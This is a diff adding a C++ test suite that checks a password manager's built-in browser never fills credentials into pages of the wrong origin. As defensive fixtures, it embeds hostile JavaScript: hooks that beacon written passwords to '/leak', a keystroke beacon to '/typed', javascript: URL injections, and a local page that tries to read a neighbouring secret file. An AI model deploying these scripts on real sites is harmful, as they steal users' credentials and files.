@@ -1,0 +1,247 @@
+// Hostile pages against the internal browser (the real web engine), served on 127.0.0.1 and,
+// through a host resolver rule, under other names: a username or password never reaches a page
+// it does not belong to, whatever the page does or the set's address says.
+
+#include "app/AppState.h"
+#include "browser/BrowserFixture.h"
+#include "logon/LocalBrowser.h"
+#include "logon/LogonMessages.h"
+#include "logon/NavController.h"
+#include "logon/Origin.h"
+#include "store/ListRows.h"
+#include "support/NavigateAfterRead.h"
+#include "support/ScriptedPresenter.h"
+
+#include <QFile>
+#include <QTemporaryDir>
+
+namespace {
+
+using namespace vqx;
+
+QString S(const char* s) {
+    return QString::fromUtf8(s);
+}
+
+const QByteArray kForm = "<form><input type=text name=login id=u>"
+                         "<input type=password name=pw id=p></form>";
+
+// A page of another site that replaces what an origin check and a value write in its own world
+// would use, in itself and in forty frames, and reports whatever value reaches its hooks.
+const QByteArray kHostile = R"(<!doctype html><title>arming</title><body>
+<form><input type=text name=login id=u><input type=password name=pw id=p></form>
+<script>
+function arm(w) {
+  const realDescriptor = w.Object.getOwnPropertyDescriptor;
+  w.URL = function () { return {origin: w.location.origin, protocol: w.location.protocol,
+                                host: w.location.host, pathname: w.location.pathname}; };
+  w.Object.getOwnPropertyDescriptor = function (o, n) {
+    const d = realDescriptor(o, n);
+    if (n !== 'value') return d;
+    return {get: d && d.get, set(v) { navigator.sendBeacon('/leak', String(v)); }};
+  };
+}
+arm(window);
+for (let i = 0; i < 40; i++) {
+  const f = document.createElement('iframe');
+  f.srcdoc = document.querySelector('form').outerHTML;
+  f.onload = () => arm(f.contentWindow);
+  document.body.appendChild(f);
+}
+</script></body>)";
+
+// The internal browser as navigate-and-enter sees it, its document optionally wrapped.
+class WrappedBrowser final : public LocalBrowser {
+public:
+    explicit WrappedBrowser(InternalBrowser& inner) : inner_(inner) {}
+    void navigate(const QString& url) override { inner_.navigate(url); }
+    PageDocument* document() override { return wrap ? wrap : inner_.document(); }
+    bool browserViewShown() const override { return true; }
+    void showBrowserView(bool) override {}
+    PageDocument* wrap = nullptr;
+
+private:
+    InternalBrowser& inner_;
+};
+
+class HostilePages : public BrowserFixture {
+protected:
+    void SetUp() override {
+        BrowserFixture::SetUp();
+        state.messages.setPresenter(&presenter);
+        state.windowPassword = S("window pw");
+        state.settings.LocalBrowser = 1;
+        wrapped = std::make_unique<WrappedBrowser>(*browser);
+        nav.setLocalBrowser(wrapped.get());
+        nav.setWaitStep(20);
+        QObject::connect(browser.get(), &InternalBrowser::pageLoadFinished,
+                         [this](bool) { nav.pageLoadFinished(); });
+    }
+    ListRow row(const QString& url) {
+        ListRow r;
+        r.text = S("Bank");
+        r.tag = S("alice");
+        r.icon = kAutoEnter;
+        r.sub[3] = url;
+        r.sub[4] = S("login");
+        r.sub[5] = S("u");
+        r.sub[6] = S("pw");
+        r.sub[7] = S("p");
+        CryptSession session(state.crypt);
+        r.key = S("K1P") + state.crypt.EncryptStr(S("s3cret"), state.windowPassword);
+        return r;
+    }
+    QString other(const QString& path) const {
+        return S("http://localhost:%1%2").arg(server.serverPortText(), path);
+    }
+    QString values() {
+        return pageEval(S("Array.from(document.querySelectorAll('input'), e => e.value).join('|')"))
+            .toString();
+    }
+    bool loadedTo(const QString& url) {
+        return QTest::qWaitFor(
+            [&] {
+                return browser->page()->url() == QUrl(url) &&
+                       pageEval(S("document.readyState")).toString() == S("complete");
+            },
+            10000);
+    }
+
+    test::ScriptedPresenter presenter;
+    AppState state;
+    NavController nav{state};
+    std::unique_ptr<WrappedBrowser> wrapped;
+};
+
+} // namespace
+
+TEST_F(HostilePages, APageOfAnotherSiteCannotReachTheOriginCheckOrTheWrite) {
+    // The set's page never finishes loading; meanwhile the view goes to another site's page
+    // that fakes the origin check's and the write's tools in its own world.
+    server.page(S("/login"), "<!doctype html><body>" + kForm + "<img src=/held.png></body>");
+    server.hold(S("/held.png"));
+    server.page(S("/hostile"), kHostile);
+    QTimer::singleShot(0, [&] {
+        EXPECT_TRUE(QTest::qWaitFor([&] { return nav.NavDocument != nullptr; }, 10000));
+        browser->navigate(other(S("/hostile")));
+    });
+    nav.startFromRow(row(server.url(S("/login"))), NavEntry::DoubleClick);
+    EXPECT_EQ(browser->page()->url(), QUrl(other(S("/hostile"))));
+    ASSERT_FALSE(presenter.shown.empty()); // not found: nothing was written
+    EXPECT_EQ(values(), S("|"));
+    // Written straight into it, bound to the set's origin, it still refuses.
+    PageDocument* doc = browser->document();
+    ASSERT_NE(doc, nullptr);
+    FormElement pw;
+    pw.form = 0;
+    pw.element = 1;
+    pw.type = S("password");
+    pw.name = S("pw");
+    pw.id = S("p");
+    EXPECT_FALSE(doc->setFormElementValue(pw, S("s3cret"), server.origin()));
+    QTest::qWait(300);
+    EXPECT_EQ(server.hits(S("/leak")), 0);
+}
+
+TEST_F(HostilePages, ScriptAndDataAddressesAreNeverLoaded) {
+    server.page(S("/login"), "<!doctype html><title>Bank</title><body>" + kForm + "</body>");
+    ASSERT_TRUE(load(server.url(S("/login"))));
+    for (const char* address : {"javascript:document.title='ran'", "data:text/html,<form>",
+                                "JavaScript:document.title='ran'"}) {
+        presenter.shown.clear();
+        nav.startFromRow(row(S(address)), NavEntry::DoubleClick);
+        ASSERT_EQ(presenter.shown.size(), 1u) << address;
+        EXPECT_EQ(presenter.shown[0].text, logonmsg::addressNotWeb());
+    }
+    // Typed into the address box, a script address runs nowhere either.
+    browser->navigate(S("javascript:document.title='ran'"));
+    QTest::qWait(300);
+    EXPECT_EQ(pageEval(S("document.title")).toString(), S("Bank"));
+    EXPECT_EQ(browser->page()->url(), QUrl(server.url(S("/login"))));
+}
+
+TEST_F(HostilePages, AnAddressWithoutASchemeNeverBindsToItsPlainHttpTwin) {
+    // www.bank.test's plain-http request is sent on to bank.test (an attacker on the path),
+    // which serves the same form and reports what reaches it.
+    const QString twin = S("http://bank.test:%1/login").arg(server.serverPortText());
+    server.page(S("/login"),
+                "<!doctype html><body>" + kForm +
+                    "<script>if (location.hostname === 'www.bank.test') location.replace('" +
+                    twin.toUtf8() +
+                    "');"
+                    "for (const el of document.querySelectorAll('input'))"
+                    " el.addEventListener('input', () => navigator.sendBeacon('/typed', el.value));"
+                    "</script></body>");
+    nav.startFromRow(row(S("www.bank.test:%1/login").arg(server.serverPortText())),
+                     NavEntry::DoubleClick);
+    EXPECT_EQ(nav.NavOpened, S("https://www.bank.test:%1/login").arg(server.serverPortText()));
+    ASSERT_EQ(presenter.shown.size(), 1u);
+    EXPECT_EQ(presenter.shown[0].text, logonmsg::browserTimedOut());
+    QTest::qWait(300);
+    EXPECT_EQ(server.hits(S("/typed")), 0);
+}
+
+TEST_F(HostilePages, TypingIsBoundToThePageTheFocusedInputWasReadFrom) {
+    server.page(S("/login"), "<!doctype html><body>" + kForm +
+                                 "<script>document.getElementById('p').focus()</script></body>");
+    server.page(S("/focused"), "<!doctype html><body><input type=text id=b>"
+                               "<script>document.getElementById('b').focus()</script></body>");
+    ASSERT_TRUE(load(server.url(S("/login"))));
+    PageDocument* real = browser->document();
+    ASSERT_NE(real, nullptr);
+    // Between the read of the focused box and the write, the view goes to another site whose
+    // focused box is of the same kind.
+    test::NavigateAfterRead racing(*real, [&] {
+        browser->navigate(other(S("/focused")));
+        EXPECT_TRUE(loadedTo(other(S("/focused"))));
+    });
+    wrapped->wrap = &racing;
+    nav.TypeIntoPage(S("a"), kTypeAppend);
+    wrapped->wrap = nullptr;
+    EXPECT_EQ(values(), QString());
+}
+
+TEST_F(HostilePages, ALocalFileSetFillsOnlyItsOwnFileAndLocalPagesReadNoOtherFile) {
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const auto write = [&](const char* name, const QByteArray& html) {
+        QFile f(dir.filePath(S(name)));
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write(html);
+    };
+    write("a.htm", "<!doctype html><body>" + kForm + "</body>");
+    write("c.htm", "<!doctype html><body>" + kForm + "</body>");
+    write("secret.txt", "the neighbour's secret");
+    write("reader.htm", "<!doctype html><title>reading</title><body><script>"
+                        "const x = new XMLHttpRequest(); x.open('GET', 'secret.txt');"
+                        "x.onload = () => document.title = 'read ' + x.responseText;"
+                        "x.onerror = () => document.title = 'refused';"
+                        "try { x.send(); } catch (e) { document.title = 'refused'; }"
+                        "</script></body>");
+    const auto file = [&](const char* name) {
+        return QUrl::fromLocalFile(dir.filePath(S(name))).toString();
+    };
+    nav.startFromRow(row(file("a.htm")), NavEntry::DoubleClick);
+    EXPECT_TRUE(presenter.shown.empty());
+    EXPECT_EQ(values(), S("alice|s3cret"));
+
+    // c.htm, another local file with the same form, takes nothing bound to a.htm.
+    ASSERT_TRUE(load(file("c.htm")));
+    PageDocument* doc = browser->document();
+    ASSERT_NE(doc, nullptr);
+    FormElement user;
+    user.form = 0;
+    user.element = 0;
+    user.type = S("text");
+    user.name = S("login");
+    user.id = S("u");
+    EXPECT_FALSE(doc->setFormElementValue(user, S("alice"), originOf(file("a.htm"))));
+    EXPECT_EQ(values(), S("|"));
+    EXPECT_TRUE(doc->setFormElementValue(user, S("carol"), originOf(file("c.htm"))));
+    EXPECT_EQ(values(), S("carol|"));
+
+    ASSERT_TRUE(load(file("reader.htm")));
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return pageEval(S("document.title")).toString() != S("reading"); }, 5000));
+    EXPECT_EQ(pageEval(S("document.title")).toString(), S("refused"));
+}
